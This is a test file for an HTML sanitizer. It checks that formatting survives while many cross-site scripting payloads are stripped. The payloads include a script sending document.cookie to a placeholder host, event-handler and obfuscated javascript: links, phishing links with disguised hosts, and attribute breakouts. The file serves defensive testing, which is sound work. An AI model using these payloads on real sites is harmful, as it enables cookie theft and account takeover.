import { sanitizeHtml } from './sanitize';

describe('sanitizeHtml', () => {
  it.each([
    [
      'formatting',
      '<p>A <strong>bold</strong> <em>drop</em></p>',
      '<p>A <strong>bold</strong> <em>drop</em></p>',
    ],
    [
      'a web link',
      '<a href="https://shop.example/x" target="_blank">Shop</a>',
      '<a href="https://shop.example/x" rel="noopener noreferrer">Shop</a>',
    ],
    [
      'a picture',
      '<img src="/media/1.png" alt="Side" onerror="steal()">',
      '<img src="/media/1.png" alt="Side">',
    ],
    [
      'a script',
      '<p>a</p><script>fetch("//x?"+document.cookie)</script><p>b</p>',
      '<p>a</p><p>b</p>',
    ],
    ['an event attribute', '<p onclick="steal()" style="color:red">x</p>', '<p>x</p>'],
    ['an unquoted event attribute', '<img src=x onerror=steal()>', '<img src="x">'],
    ['a javascript: link', '<a href="javascript:steal()">x</a>', '<a>x</a>'],
    [
      'a web link whose user information disguises the host',
      '<a href="https://bank.example@evil.example/login">Bank</a>',
      '<a>Bank</a>',
    ],
    [
      'a disguised host behind an encoded @',
      '<a href="https://bank.example&#64;evil.example/">Bank</a>',
      '<a>Bank</a>',
    ],
    [
      'a web picture with user information',
      '<img src="http://user:pass@media.example/1.png" alt="x">',
      '<img alt="x">',
    ],
    [
      'an entity-encoded javascript: link',
      '<a href="jav&#x61;script&colon;steal()">x</a>',
      '<a>x</a>',
    ],
    ['a javascript: link with a tab inside', '<a href="java\tscript:steal()">x</a>', '<a>x</a>'],
    ['a data: picture', '<img src="data:text/html,<script>x</script>">', '<img>'],
    ['a frame', '<iframe src="https://evil.example"></iframe>ok', 'ok'],
    ['an svg with a script', '<svg><script>steal()</script></svg>ok', 'ok'],
    ['a style block', '<style>body{display:none}</style>ok', 'ok'],
    ['a form', '<form action="https://evil.example"><input name="p"></form>ok', 'ok'],
    ['a comment', 'a<!-- <script>x</script> -->b', 'ab'],
    ['a stray bracket', '1 < 2 > 0', '1 &lt; 2 &gt; 0'],
    ['a tag broken by a slash', '<img/src=x/onerror=steal()>', '&lt;img/src=x/onerror=steal()&gt;'],
    [
      'a quote breaking out of an attribute',
      `<img alt='"><script>x</script>' src="a.png">`,
      '<img alt="&quot;&gt;&lt;script&gt;x&lt;/script&gt;" src="a.png">',
    ],
    ['an unclosed script', 'ok<script>steal()', 'ok'],
    ['an upper-case script', 'ok<SCRIPT>steal()</SCRIPT>', 'ok'],
  ])('%s', (_case, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });

  it('keeps a long attribute list linear', () => {
    // The repeated text is 200,000 characters long and has no closing bracket, so the tag pattern
    // has to give up on it.
    const html = `<p ${'a=1 '.repeat(50_000)}`;
    // A tag that never closes counts as text: only its opening bracket is escaped, and the
    // attributes come back unchanged.
    expect(sanitizeHtml(html)).toBe(`&lt;p ${'a=1 '.repeat(50_000)}`);
  });
});
